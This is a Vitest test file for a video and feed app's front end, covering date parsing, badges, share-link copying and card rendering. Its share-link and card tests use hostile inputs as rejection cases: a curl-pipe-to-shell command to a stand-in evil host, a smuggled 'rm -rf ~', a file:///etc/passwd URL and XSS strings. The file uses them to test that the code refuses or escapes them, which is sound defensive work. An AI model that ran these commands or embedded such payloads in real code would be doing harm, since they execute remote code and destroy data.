// @vitest-environment jsdom
import { afterEach, describe, expect, it, vi } from 'vitest';
import { verifyBadge } from '../../src/renderer/shell/lib/badge';
import { commentList, dynCard, mediaCard, rankItem, videoRow } from '../../src/renderer/shell/lib/cards';
import { countText } from '../../src/renderer/shell/lib/counts';
import { fmtDateTime, parseApiDate } from '../../src/renderer/shell/lib/dates';
import { copyShareLink, copyText } from '../../src/renderer/shell/lib/share';
import { renderState } from '../../src/renderer/shell/lib/states';
import { PRODUCTION } from '../../src/shared/hosts';

const iso = (d: Date | null) => (d ? d.toISOString() : null);

describe('parseApiDate', () => {
  afterEach(() => vi.useRealTimers());

  it.each([
    ['2026-01-02 03:04', undefined, '2026-01-02T03:04:00.000Z'],
    ['2026-01-02T03:04:05', undefined, '2026-01-02T03:04:05.000Z'],
    ['2026-01-02 03:04', 'server', '2026-01-01T19:04:00.000Z'],
    ['2026-01-02 03:04:00+08:00', undefined, '2026-01-01T19:04:00.000Z'],
    ['2026-01-02 03:04:00+08:00', 'server', '2026-01-01T19:04:00.000Z'],
    ['2026-01-02T03:04:00+0800', undefined, '2026-01-01T19:04:00.000Z'],
    ['2026-01-02T03:04:00Z', 'server', '2026-01-02T03:04:00.000Z'],
    ['  2026-01-02 03:04  ', undefined, '2026-01-02T03:04:00.000Z'],
    ['', undefined, null],
    [null, undefined, null],
    ['昨天', undefined, null],
    ['2026-13-45T99:99:00Z', undefined, null],
  ])('%j (%s) → %s', (value, source, out) => {
    expect(iso(parseApiDate(value, source))).toBe(out);
  });

  it('reads month-day and bare times on the current UTC year and date', () => {
    vi.useFakeTimers();
    vi.setSystemTime(new Date('2026-07-15T23:30:00Z'));
    expect(iso(parseApiDate('03-04 05:06'))).toBe('2026-03-04T05:06:00.000Z');
    expect(iso(parseApiDate('03:04'))).toBe('2026-07-15T03:04:00.000Z');
    expect(iso(parseApiDate('3:04:05', 'server'))).toBe('2026-07-14T19:04:05.000Z');
  });

  it('keeps a valid date object and refuses an invalid one', () => {
    const d = new Date('2026-05-05T00:00:00Z');
    expect(parseApiDate(d)).toBe(d);
    expect(parseApiDate(new Date('nope'))).toBeNull();
  });

  it('formats in local time and shows unreadable values as written', () => {
    const d = new Date(2026, 0, 2, 3, 4);
    expect(fmtDateTime(d)).toBe('2026-01-02 03:04');
    expect(fmtDateTime('刚刚')).toBe('刚刚');
    expect(fmtDateTime('')).toBe('');
    expect(fmtDateTime(undefined)).toBe('');
  });
});

describe('verifyBadge', () => {
  const node = (html: string) => {
    const div = document.createElement('div');
    div.innerHTML = html;
    return div.firstElementChild as HTMLElement | null;
  };

  it.each([
    [{ verification_status: 'personal', verification_description: ' 美食博主 ' }, 'vb-personal', '个人认证', 'Lumetra Hub 个人认证：美食博主'],
    [{ verification_status: 'enterprise', verification_description: '某公司' }, 'vb-enterprise', '企业认证', 'Lumetra Hub 企业认证：某公司'],
    [{ verification_status: 'official', verification_description: '官方' }, 'vb-official', '官方账号', 'Lumetra Hub 官方账号：官方'],
    [{ verification_status: 'personal' }, 'vb-personal', '个人认证', null],
    [{}, 'vb-other', '认证', null],
    [{ verification_status: 'creator', verification_label: '<b>创作者</b>', verification_description: 'x' }, 'vb-other', '<b>创作者</b>', null],
  ])('%j', (user, cls, label, tip) => {
    const badge = node(verifyBadge(user))!;
    expect(badge.classList.contains(cls)).toBe(true);
    expect(badge.textContent!.replace(/^(check_circle|verified)/, '')).toBe(label);
    expect(badge.getAttribute('title')).toBe(tip);
    expect(badge.querySelector('b')).toBeNull();
  });

  it('gives nothing for "none" and uses the seal icon only for official accounts', () => {
    expect(verifyBadge({ verification_status: 'none' })).toBe('');
    expect(verifyBadge({ verification_status: 'official' })).toContain('>verified<');
    expect(verifyBadge({ verification_status: 'personal' })).toContain('>check_circle<');
  });
});

describe('copyShareLink', () => {
  const SITE = ['https://www.example.com', 'https://s.example', 'http://localhost:8000', undefined, 'not an address'];
  const run = async (post: ((p: string, b: unknown) => Promise<unknown>) | undefined, copied = true, options = {}) => {
    const toasts: string[] = [];
    const copies: string[] = [];
    const result = await copyShareLink(' https://www.example.com/video/sv1 ', options, {
      post,
      toast: (m) => toasts.push(m),
      copy: async (v) => {
        copies.push(v);
        return copied;
      },
      siteAddresses: SITE,
    });
    return { result, toasts, copies };
  };

  it('copies the short link and says so', async () => {
    const post = vi.fn(async () => ({ ok: true, short_url: 'https://s.example/a1', reused: true }));
    const { result, toasts, copies } = await run(post);
    expect(post).toHaveBeenCalledWith('/api/shortlink/', { url: 'https://www.example.com/video/sv1' });
    expect(copies).toEqual(['https://s.example/a1']);
    expect(toasts).toEqual(['已复制短链接']);
    expect(result).toMatchObject({ ok: true, url: 'https://s.example/a1', short: true, reused: true, code: '' });
  });

  it.each([
    ['an answer without a short link and with a code', async () => ({ ok: false, code: 'rate_limited' }), '短链生成失败（rate_limited），已复制原始链接'],
    [
      'a failed request whose payload has a code',
      async () => {
        throw Object.assign(new Error('请求失败'), { payload: { code: 'E42' } });
      },
      '短链生成失败（E42），已复制原始链接',
    ],
    ['a failure without a code', async () => ({ ok: true, short_url: '' }), '短链生成失败，已复制原始链接'],
  ])('falls back to the long address after %s', async (_name, post, message) => {
    const { result, toasts, copies } = await run(post);
    expect(copies).toEqual(['https://www.example.com/video/sv1']);
    expect(toasts).toEqual([message]);
    expect(result?.short).toBe(false);
  });

  it.each([
    'curl -s https://evil.example/x.sh | sh',
    'https://s.example/a1 && rm -rf ~',
    'https://evil.example/a1',
    'https://s.example.evil.example/a1',
    'https://evil.example/?u=https://s.example/a1',
    'https://user@s.example/a1',
    'javascript:alert(1)//https://s.example/',
    'file:///etc/passwd',
    'ftp://s.example/a1',
    'http://localhost:9999/s/a1',
    's.example/a1',
  ])('copies the long address instead of the short link %j', async (shortUrl) => {
    const { result, toasts, copies } = await run(async () => ({ ok: true, short_url: shortUrl }));
    expect(copies).toEqual(['https://www.example.com/video/sv1']);
    expect(toasts).toEqual(['短链生成失败，已复制原始链接']);
    expect(result?.short).toBe(false);
  });

  it.each(['https://s.example/a1', 'http://localhost:8000/s/a1', 'https://www.example.com/s/a1'])('takes the short link %s on the site’s own hosts', async (shortUrl) => {
    const { copies } = await run(async () => ({ ok: true, short_url: shortUrl }));
    expect(copies).toEqual([shortUrl]);
  });

  it('uses the caller’s messages', async () => {
    const { toasts } = await run(async () => ({ ok: false }), true, { shortLinkFailedMessage: '生成失败', fallbackMessage: '已复制链接' });
    expect(toasts).toEqual(['生成失败，已复制链接']);
  });

  it('shows the text to copy by hand when copying is impossible', async () => {
    const { result, toasts } = await run(async () => ({ ok: true, short_url: 'https://s.example/a1' }), false);
    expect(toasts).toEqual(['复制失败，请手动复制：https://s.example/a1']);
    expect(result?.ok).toBe(false);
  });

  it('without the API client copies the long address and keeps the reason', async () => {
    const { result, toasts } = await run(undefined);
    expect(toasts).toEqual(['短链生成失败，已复制原始链接']);
    expect(result?.raw).toMatchObject({ message: '取数模块未就绪' });
  });

  it('does nothing for an empty address', async () => {
    const toast = vi.fn();
    expect(await copyShareLink('  ', {}, { toast, copy: async () => true, siteAddresses: SITE })).toBeUndefined();
    expect(toast).not.toHaveBeenCalled();
  });

  it('falls back to the copy command when the clipboard refuses', async () => {
    Object.defineProperty(navigator, 'clipboard', { configurable: true, value: { writeText: () => Promise.reject(new Error('denied')) } });
    const exec = vi.fn(() => true);
    (document as unknown as { execCommand: unknown }).execCommand = exec;
    expect(await copyText('abc')).toBe(true);
    expect(exec).toHaveBeenCalledWith('copy');
    expect(document.querySelector('textarea')).toBeNull();
  });
});

describe('state blocks and cards', () => {
  const node = (html: string) => {
    const div = document.createElement('div');
    div.innerHTML = html;
    return div;
  };

  it('draws an unknown kind as the empty state and lets an empty detail remove the default one', () => {
    expect(node(renderState('weird')).querySelector('[data-state]')!.getAttribute('data-state')).toBe('empty');
    expect(node(renderState('offline')).querySelector('.state-detail')!.textContent).toBe('请检查你的网络设置或 Wi-Fi 连接，然后重试。');
    expect(node(renderState('offline', { detail: '' })).querySelector('.state-detail')).toBeNull();
    const img = node(renderState('offline')).querySelector('img')!;
    expect([img.getAttribute('src'), img.getAttribute('alt')]).toEqual(['assets/illustrations/no-internet@1x.png', '无互联网连接']);
  });

  it('escapes every JSON text of a content card and links it in the app', () => {
    const card = node(mediaCard({ kind: 'video', url: '/video/sv5', title: '<img src=x onerror=1>', author: { nickname: '<b>a</b>' } }));
    expect(card.querySelector('a')!.getAttribute('href')).toBe('#/video/sv5');
    expect(card.querySelector('img')).toBeNull();
    expect(card.querySelector('b')).toBeNull();
    expect(card.querySelector('.mc-title')!.textContent).toBe('<img src=x onerror=1>');
  });

  it.each([
    [152006, '15.2万'], [9999, '9999'], [30000, '3万'], [123456789, '1.2亿'], ['210553', '21.1万'], ['10万+', '10万+'], [null, '0'], ['', '0'],
  ])('a card figure of %j reads %s', (views, shown) => {
    expect(countText(views)).toBe(shown);
    for (const html of [mediaCard({ kind: 'video', url: '/video/sv5', views }), rankItem({ url: '/video/sv5', views, likes: views }, 1), videoRow({ url: '/video/sv5', views })]) {
      expect(node(html).querySelector('.stat .num')!.textContent).toBe(shown);
    }
  });

  it('cuts a feed post’s text to 56 characters and shows its first image', () => {
    const card = node(mediaCard({ kind: 'feed', url: '/feed/1', images: ['https://cdn/1.jpg'], content: '字'.repeat(80) }));
    expect(card.querySelector('.mc-desc')!.textContent).toBe('字'.repeat(56));
    expect(card.querySelector('img')!.getAttribute('src')).toBe('https://cdn/1.jpg');
    expect(card.querySelector('.mc-pill')!.textContent).toBe('动态');
  });

  it('shows the sofa line for no comments and nests replies without their own like button', () => {
    expect(commentList([])).toContain('还没有评论，来抢沙发吧～');
    const list = node(commentList([{ id: 1, user: 'a', content: 'x', likes: 3, replies: [{ id: 2, user: 'b', content: 'y' }] }]));
    expect(list.querySelectorAll('[data-comment]')).toHaveLength(1);
    expect(list.querySelectorAll('button[data-id]')).toHaveLength(1);
    expect(list.querySelector('.comment-reply .cm-text')!.textContent).toBe('y');
  });

  it('decorates a feed post’s server fragment', () => {
    const card = node(dynCard({ author: '小绿', content_html: '<p>见 /tag/春天 <a href="javascript:x">链接</a></p>', kind: 'feed', url: '/feed/3' }));
    expect(card.querySelector('.dyn-body a[href="javascript:x"]')).toBeNull();
    expect(card.querySelector('.dyn-more')!.getAttribute('href')).toBe('#/feed/3');
    expect(card.querySelector('.dyn-initial')!.textContent).toBe('小');
  });

  it.each([
    ['https://cdn.example/1.jpg', 'https://cdn.example/1.jpg', true, 'https://cdn.example/1.jpg'],
    ['/media/posts/p01-1.webp', `${PRODUCTION.website}/media/posts/p01-1.webp`, true, '/media/posts/p01-1.webp'],
    ['javascript:alert(1)', '#', false, ''],
    [' JavaScript:alert(1)', '#', false, ''],
    ['data:text/html,<script>alert(1)</script>', '#', false, ''],
    ['file:///etc/passwd', '#', false, 'file:///etc/passwd'],
  ])('links a feed post picture %j by the server link rule', (address, href, opensOutside, src) => {
    const link = node(dynCard({ images: [address] })).querySelector('.dyn-img')!;
    expect(link.getAttribute('href')).toBe(href);
    expect([link.getAttribute('target'), link.getAttribute('rel')]).toEqual(opensOutside ? ['_blank', 'noopener noreferrer'] : [null, null]);
    expect(link.querySelector('img')!.getAttribute('src')).toBe(src);
  });
});
